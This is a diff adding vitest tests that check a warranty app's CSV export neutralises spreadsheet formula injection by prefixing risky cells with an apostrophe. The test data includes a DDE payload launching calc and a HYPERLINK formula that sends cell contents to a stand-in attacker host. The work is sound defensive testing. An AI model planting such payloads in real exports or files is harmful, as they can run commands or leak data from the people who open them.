@@ -1,5 +1,6 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 
+import { csvCell } from '../src/routes/export.js';
 import { call, fixtures, form, signUp, startServer, type TestServer } from './helpers.js';
 
 let server: TestServer;
@@ -77,6 +78,54 @@ describe('export of a user’s own warranties', () => {
     expect(cell(firstRow, 'warranty_pdf')).toBe('');
     expect(rows.every((r) => r.length === header!.length)).toBe(true);
     expect(csv.text).not.toContain('Not yours');
+  });
+
+  it('writes text that a spreadsheet would run as a formula as shown text, and keeps the JSON as stored', async () => {
+    const { token } = await signUp(server);
+    // [product name, brand]: each is read back with a leading apostrophe when it starts a formula.
+    const cases: Array<[string, string]> = [
+      ["=cmd|' /C calc'!A0", "@SUM(1+1)*cmd|' /C calc'!A0"],
+      ['+1+1', '-2+3'],
+      ['-5', '=HYPERLINK("http://attacker.test?"&A1,"x")'],
+      ['@A1', '+'],
+      ['Plain = safe', 'a-b'],
+    ];
+    const shown = (text: string) => (/^[=+\-@]/.test(text) ? `'${text}` : text);
+    const base = { invoice_number: '=1+2', purchase_date: '2024-01-10', warranty_deadline: '2026-01-10', category_id: '2', price: '12.5' };
+    const made = new Map<string, [string, string]>();
+    for (const c of cases) {
+      const res = await call(server, 'POST', `/api/en/warranty?api_token=${token}`, form({ ...base, product_name: c[0], brand: c[1] }));
+      expect(res.status).toBe(201);
+      made.set(String(res.json.warranty.id), c);
+    }
+    const csv = await call(server, 'GET', `/api/en/export?format=csv&api_token=${token}`);
+    const [header, ...rows] = parseCsv(csv.text);
+    const cell = (row: string[], name: string) => row[header!.indexOf(name)];
+    expect(rows).toHaveLength(cases.length);
+    for (const row of rows) {
+      const [name, brand] = made.get(cell(row, 'id')!)!;
+      expect(cell(row, 'product_name')).toBe(shown(name));
+      expect(cell(row, 'brand')).toBe(shown(brand));
+      expect(cell(row, 'invoice_number')).toBe("'=1+2");
+      expect(cell(row, 'price')).toBe('12.5');
+    }
+    expect(cell(rows.find((r) => cell(r, 'product_name') === 'Plain = safe')!, 'brand')).toBe('a-b');
+    // The JSON export gives the stored text untouched.
+    const json = await call(server, 'GET', `/api/en/export?format=json&api_token=${token}`);
+    expect(json.json.warranties.map((w: { product_name: string }) => w.product_name).sort()).toEqual(cases.map((c) => c[0]).sort());
+  });
+
+  it('disarms the formula starts that forms trim away, and writes numbers, negative ones too, as numbers', () => {
+    const cells: Array<[string | number | null, string]> = [
+      ['\tcalc', "'\tcalc"],
+      ['\r=1+1', `"'\r=1+1"`],
+      ['=a,"b"', `"'=a,""b"""`],
+      [-5, '-5'],
+      [0, '0'],
+      [null, ''],
+      ['', ''],
+    ];
+    for (const [value, written] of cells) expect(csvCell(value)).toBe(written);
   });
 
   it('refuses an unknown format with 422 and a request without a token with 401', async () => {
